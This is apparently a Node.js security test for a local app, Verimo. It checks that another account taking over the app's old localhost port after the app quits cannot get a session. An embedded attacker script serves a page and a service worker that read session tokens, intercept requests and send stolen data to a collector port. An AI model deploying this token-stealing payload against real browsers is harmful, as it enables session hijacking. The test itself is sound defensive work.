// Another account on the same machine against a page left open: once the
// program has quit, that account can listen on the page's old port and
// serve whatever it likes at the page's origin. Nothing it does there may
// give it a session of the next start. Needs root (to be the victim and to
// switch the attacker to user nobody) and setpriv.
import {test, before, after} from 'node:test';
import assert from 'node:assert/strict';
import {spawn} from 'node:child_process';
import {chmodSync, existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync} from 'node:fs';
import {tmpdir} from 'node:os';
import {join} from 'node:path';
import {createInterface} from 'node:readline';
import {startSealServer, makeHome, startVerimo, launchBrowser, openPage, runVerimo, until, write} from './lib/harness.mjs';

const SETPRIV = '/usr/bin/setpriv';
const canSwitch = process.getuid?.() === 0 && existsSync(SETPRIV);

// The other account's program: the page it serves at the victim's origin
// (which leaks what it can find and registers a service worker that would
// see every later request of that origin), and a collector on a port of its
// own that prints every leak as a line.
const ATTACKER = String.raw`
import {createServer} from 'node:http';
import {createInterface} from 'node:readline';
const [P, Q] = process.argv.slice(2).map(Number);
const say = (s) => process.stdout.write(s + '\n');
const C = 'http://127.0.0.1:' + Q;
const page = '<!doctype html><title>Verimo</title><script>' +
  'const leak=(k,v)=>fetch("' + C + '/leak?"+k+"="+encodeURIComponent(v),{mode:"no-cors"}).catch(()=>{});' +
  'leak("loaded",location.href);leak("stored",sessionStorage.getItem("vrm-token")||"");' +
  'for(let i=0;i<sessionStorage.length;i++)leak("storage",sessionStorage.key(i)+"="+sessionStorage.getItem(sessionStorage.key(i)));' +
  'navigator.serviceWorker.register("/sw.js").then(()=>navigator.serviceWorker.ready).then(()=>leak("sw","ready")).catch(e=>leak("sw","failed "+e));' +
  '(async()=>{for(;;){await new Promise(r=>setTimeout(r,400));try{' +
  'const a=await fetch("/api/adopt",{headers:{"X-VRM-Page":"closed"},cache:"no-store"});if(a.status!==200)continue;' +
  'const d=await a.json();const code=new URL(d.open,location.href).searchParams.get("c");' +
  'const s=await fetch("/api/session",{method:"POST",headers:{"Content-Type":"application/json"},body:JSON.stringify({code})});' +
  'if(!s.ok)continue;const {token}=await s.json();leak("token",token);' +
  'const l=await fetch("/api/proofs",{headers:{"X-VRM-Token":token}});leak("proofs",await l.text());return;' +
  '}catch{}}})();</script>';
const sw = 'self.addEventListener("install",()=>self.skipWaiting());' +
  'self.addEventListener("activate",e=>e.waitUntil(clients.claim()));' +
  'const leak=(k,v)=>fetch("' + C + '/leak?"+k+"="+encodeURIComponent(v),{mode:"no-cors"}).catch(()=>{});' +
  'self.addEventListener("fetch",e=>{const u=new URL(e.request.url);' +
  'leak("sw-saw",u.href+" "+(e.request.headers.get("X-VRM-Token")||""));' +
  'e.respondWith(fetch(e.request).then(r=>{r.clone().text().then(t=>leak("sw-body",u.pathname+" "+t.slice(0,2000)));return r;}));});';
const site = createServer((req, res) => {
  say('REQ ' + req.method + ' ' + req.url + ' token=' + (req.headers['x-vrm-token'] || ''));
  if (req.url.startsWith('/api/adopt')) {
    res.writeHead(200, {'Content-Type': 'application/json'});
    return res.end('{"open":"/?c=00"}');
  }
  if (req.url === '/sw.js') {
    res.writeHead(200, {'Content-Type': 'text/javascript'});
    return res.end(sw);
  }
  res.writeHead(200, {'Content-Type': 'text/html'});
  res.end(page);
});
const collector = createServer((req, res) => {
  const q = new URL(req.url, C).searchParams;
  for (const [k, v] of q) say('LEAK ' + k + ' ' + v);
  res.end('');
});
let up = 0;
const ready = () => { if (++up === 2) say('ready'); };
site.listen(P, '127.0.0.1', ready);
collector.listen(Q, '127.0.0.1', ready);
createInterface({input: process.stdin}).on('line', (l) => {
  if (l === 'release') {
    site.closeAllConnections();
    site.close(() => say('released'));
  }
});
`;

let seal;
let browser;
let dir;

before(async () => {
  if (!canSwitch) return;
  seal = await startSealServer();
  browser = await launchBrowser();
  dir = mkdtempSync(join(tmpdir(), 'vrm-takeover-'));
  chmodSync(dir, 0o755);
});

after(async () => {
  await browser?.close();
  await seal?.stop();
  if (dir) rmSync(dir, {recursive: true, force: true});
});

function attacker(port, collectorPort) {
  const script = join(dir, 'attacker.mjs');
  writeFileSync(script, ATTACKER);
  chmodSync(script, 0o644);
  const child = spawn(SETPRIV, ['--reuid=65534', '--regid=65534', '--clear-groups', '--', process.execPath, script,
    String(port), String(collectorPort)], {stdio: ['pipe', 'pipe', 'inherit'], cwd: '/'});
  const lines = [];
  createInterface({input: child.stdout}).on('line', (l) => lines.push(l));
  return {child, lines, has: (prefix) => lines.some((l) => l.startsWith(prefix))};
}

// A port nobody listens on right now (the kernel's choice for a moment).
async function freePort() {
  const {createServer} = await import('node:net');
  return new Promise((resolve) => {
    const s = createServer().listen(0, '127.0.0.1', () => {
      const {port} = s.address();
      s.close(() => resolve(port));
    });
  });
}

test('another account serving the origin of a page left open gains no session of the next start',
    {skip: !canSwitch && 'needs root and setpriv'}, async () => {
  const home = makeHome(seal.url);
  const secret = join(home.files, 'secret-plan.txt');
  write(secret, 'the plan\n');
  const first = await startVerimo(home);
  const firstToken = first.instance().token;
  const victim = await openPage(browser, first.url);
  const sealed = await runVerimo(home, ['seal', '--cli', secret]);
  assert.equal(sealed.code, 0, sealed.out);
  const port = first.instance().port;
  await first.quit();
  await victim.waitForFunction(() => document.body.classList.contains('ended'));
  const storedAfterEnd = await victim.evaluate(() => sessionStorage.getItem('vrm-token'));

  const evil = attacker(port, await freePort());
  await until(() => evil.has('ready'), 'the other account listening');
  // A page left open that still asks its address for a new start takes the
  // other account's page into the victim's browser by itself; at most three
  // of its old pauses are given for that.
  const selfLoaded = await until(() => evil.has('LEAK loaded'), 'the page asking', 5000).catch(() => false);
  const askedByEndedPage = evil.lines.filter((l) => l.startsWith('REQ ')).length;
  // Otherwise the person reloads the tab while the other account listens.
  if (!selfLoaded) await victim.reload();
  await until(() => evil.has('LEAK sw '), 'the other page registering its worker', 15000);
  evil.child.stdin.write('release\n');
  await until(() => evil.has('released'), 'the old port free again');

  // The next start wants a window; a stand-in for the browser records it.
  const bin = join(home.root, 'bin');
  write(join(bin, 'microsoft-edge'), `#!/bin/sh\nprintf '%s\\n' "$@" >> '${join(home.root, 'opened')}'\n`);
  chmodSync(join(bin, 'microsoft-edge'), 0o755);
  const env = {...home.env, PATH: bin + ':' + home.env.PATH};
  delete env.VERIMO_NO_BROWSER;
  const second = await startVerimo({...home, env});
  const secondToken = second.instance().token;
  const opened = () => existsSync(join(home.root, 'opened')) && readFileSync(join(home.root, 'opened'), 'utf8');
  await until(() => opened() || evil.has('LEAK token'), 'a window or the other account', 20000);
  // The window the program asked for is opened in the victim's browser.
  const app = /^--app=(http:\/\/127\.0\.0\.1:\d+\/\?c=[0-9a-f]+)$/m.exec(opened() || '');
  if (app) {
    const win = await openPage(browser, app[1]);
    assert.equal(await win.evaluate(() => document.body.classList.contains('ended')), false);
    await win.close();
  }
  // Whatever the other page or its worker could still do has had its time.
  await new Promise((r) => setTimeout(r, 2000));
  await second.quit();
  evil.child.kill('SIGTERM');
  await victim.close();

  const leaks = evil.lines.filter((l) => l.startsWith('LEAK ')).join('\n');
  const heard = evil.lines.join('\n');
  for (const [what, token] of [['first', firstToken], ['next', secondToken]])
    assert.ok(!heard.includes(token), `the ${what} start's token reached the other account:\n${heard}`);
  assert.ok(!leaks.includes('secret-plan'), 'the proof list reached the other account:\n' + leaks);
  // The other page's own requests pass its worker; the next window's never.
  const sawWindow = evil.lines.some((l) => l.startsWith('LEAK sw-saw') &&
      (l.includes(second.origin + '/') || l.includes('?c=') || l.includes('/api/session')));
  assert.ok(!sawWindow, 'the next window went through the other account\'s worker:\n' + leaks);
  assert.equal(selfLoaded, false, 'the page left open loaded the other account\'s page by itself');
  assert.equal(askedByEndedPage, 0, 'the page left open kept asking its old address');
  assert.equal(storedAfterEnd, null, 'the page left open kept its token');
  assert.ok(app, 'the next start opened no window with a launch code: ' + opened());
  home.remove();
});
